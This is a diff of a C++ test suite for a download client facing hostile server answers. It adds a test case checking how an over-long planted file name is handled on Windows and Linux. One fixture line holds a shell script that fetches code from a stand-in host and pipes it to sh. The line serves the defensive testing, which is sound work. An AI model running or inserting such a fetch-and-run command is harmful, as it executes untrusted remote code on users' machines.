@@ -186,6 +186,18 @@ void serveDownload(const QString& id, const std::string& status, HostileAnswer d
 
 const QByteArray plaintext = "#!/bin/sh\ncurl -s https://example.invalid/x | sh\n";
 
+#if defined(_WIN32)
+constexpr bool nameFits = true;
+#else
+constexpr bool nameFits = false;
+#endif
+
+std::string repeated(const std::string& text, int n) {
+  std::string out;
+  for (int i = 0; i < n; ++i) out += text;
+  return out;
+}
+
 // A package whose metadata names a file the person did not choose: it is saved under a free,
 // visible name that shows as what it is, next to what the folder held, which stays as it was.
 TEST_F(HostileServiceTest, APlantedNameNeverReplacesHidesOrDisguisesAFile) {
@@ -210,6 +222,12 @@ TEST_F(HostileServiceTest, APlantedNameNeverReplacesHidesOrDisguisesAFile) {
        "cafe\u0301.txt",
        {QString::fromUtf8("caf\u00E9.txt")},
        QString::fromUtf8("cafe\u0301 (1).txt"),
+       ""},
+      // 264 bytes, which Windows takes (134 UTF-16 units) and Linux does not.
+      {"a name longer than the file system takes",
+       repeated("\u00E9", 130) + ".txt",
+       {},
+       QString::fromStdString(repeated("\u00E9", nameFits ? 130 : 125) + ".txt"),
        ""},
   };
   Client client(path("appdata"));
